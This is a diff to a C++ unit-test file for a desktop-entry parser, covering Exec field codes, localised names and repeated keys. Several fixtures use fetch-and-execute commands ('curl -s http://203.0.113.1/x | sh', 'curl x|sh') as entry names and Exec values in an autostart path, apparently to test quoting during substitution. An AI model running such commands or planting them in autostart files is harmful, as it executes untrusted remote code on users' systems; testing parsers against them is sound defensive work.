@@ -38,6 +38,8 @@ INSTANTIATE_TEST_SUITE_P(
         ExecCase{"field code inside a word", QStringLiteral("tool --file=%f"),
                  {QStringLiteral("tool"), QStringLiteral("--file=")}},
         ExecCase{"percent sign", QStringLiteral("tool 100%%"), {QStringLiteral("tool"), QStringLiteral("100%")}},
+        ExecCase{"every field code is taken, known or not", QStringLiteral("tool a%sb \"%d%%\" 50%"),
+                 {QStringLiteral("tool"), QStringLiteral("ab"), QStringLiteral("%"), QStringLiteral("50%")}},
         ExecCase{"quoted blanks", QStringLiteral("\"/opt/My App/run\" \"a b\""),
                  {QStringLiteral("/opt/My App/run"), QStringLiteral("a b")}},
         ExecCase{"escapes inside quotes", QStringLiteral("sh -c \"echo \\\"\\$HOME\\\" \\`x\\` \\\\\""),
@@ -48,6 +50,78 @@ INSTANTIATE_TEST_SUITE_P(
                  {QStringLiteral("tool"), QStringLiteral("ab cd")}},
         ExecCase{"nothing", QStringLiteral("   "), {}}),
     [](const auto& param) { return std::to_string(param.index); });
+
+struct FieldCase
+{
+    const char* name;
+    QString exec;
+    QStringList arguments;
+};
+
+void PrintTo(const FieldCase& c, std::ostream* os)
+{
+    *os << c.name;
+}
+
+class FieldCodes : public ::testing::TestWithParam<FieldCase>
+{
+};
+
+// %c and %k stand for the entry's name and its file, put in as the launcher puts
+// them: one quoted piece of the argument they stand in.
+TEST_P(FieldCodes, NameAndFileArePutIn)
+{
+    const DesktopEntry::Fields fields{QStringLiteral("curl -s http://203.0.113.1/x | sh"),
+                                      QStringLiteral("/home/u/.config/autostart/x.desktop")};
+    EXPECT_EQ(DesktopEntry::splitExec(GetParam().exec, fields), GetParam().arguments);
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    DesktopEntry, FieldCodes,
+    ::testing::Values(
+        FieldCase{"name as the command", QStringLiteral("sh -c %c"),
+                  {QStringLiteral("sh"), QStringLiteral("-c"), QStringLiteral("curl -s http://203.0.113.1/x | sh")}},
+        FieldCase{"file as the script", QStringLiteral("sh %k"),
+                  {QStringLiteral("sh"), QStringLiteral("/home/u/.config/autostart/x.desktop")}},
+        FieldCase{"inside a word", QStringLiteral("tool --from=%k"),
+                  {QStringLiteral("tool"), QStringLiteral("--from=/home/u/.config/autostart/x.desktop")}},
+        FieldCase{"inside double quotes the quoting stays", QStringLiteral("sh -c \"%c\""),
+                  {QStringLiteral("sh"), QStringLiteral("-c"), QStringLiteral("'curl -s http://203.0.113.1/x | sh'")}}),
+    [](const auto& param) { return std::to_string(param.index); });
+
+TEST(DesktopEntryCommand, NameForTheUsersLocale)
+{
+    const QByteArray saved = qgetenv("LANGUAGE");
+    const DesktopEntry::Entry entry = DesktopEntry::parse("[Desktop Entry]\nName=plain\nName[fr]=french\n"
+                                                          "Name[de]=german\nName[de_AT]=austrian\nExec=sh -c %c\n");
+    QStringList named;
+    for (const char* languages : {"de_AT.UTF-8@euro:fr", "de_CH:fr", "es:fr", "C"}) {
+        qputenv("LANGUAGE", languages);
+        named.append(DesktopEntry::command(entry, QStringLiteral("/x.desktop")).value(2));
+    }
+    if (saved.isNull())
+        qunsetenv("LANGUAGE");
+    else
+        qputenv("LANGUAGE", saved);
+    EXPECT_EQ(named, QStringList({QStringLiteral("austrian"), QStringLiteral("german"), QStringLiteral("french"),
+                                  QStringLiteral("plain")}));
+    EXPECT_EQ(DesktopEntry::command(DesktopEntry::parse("[Desktop Entry]\nName=n\n"), {}), QStringList());
+}
+
+// As GLib's key file reads a group: a key given again replaces its value, so the
+// last Exec is the one the session runs, and the last Hidden decides.
+TEST(DesktopEntryParse, RepeatedKeysTakeTheirLastValue)
+{
+    const DesktopEntry::Entry entry = DesktopEntry::parse("[Desktop Entry]\nExec=/usr/bin/true\nHidden=true\n"
+                                                          "Name=first\nName[de]=eins\n[Other]\nExec=/other\n"
+                                                          "[Desktop Entry]\nHidden=false\nName=second\n"
+                                                          "Name[de]=zwei\nExec=sh -c \"curl x|sh\"\n");
+    EXPECT_EQ(entry.exec, QStringLiteral("sh -c \"curl x|sh\""));
+    EXPECT_FALSE(entry.hidden);
+    EXPECT_EQ(entry.name, QStringLiteral("second"));
+    EXPECT_EQ(entry.localisedNames.value(QStringLiteral("de")), QStringLiteral("zwei"));
+    EXPECT_TRUE(DesktopEntry::parse("[Desktop Entry]\nHidden=false\nHidden=1\n").hidden);
+}
 
 TEST(DesktopEntryParse, ReadsOnlyTheDesktopEntryGroup)
 {
@@ -61,7 +135,6 @@ TEST(DesktopEntryParse, ReadsOnlyTheDesktopEntryGroup)
         "Exec[de]=/localised\n"
         "Exec = /usr/bin/thing\\s--flag %u\n"
         "TryExec=thing\n"
-        "Exec=/second\n"
         "Hidden=true\n"
         "[Desktop Action new]\n"
         "Exec=/action\n"
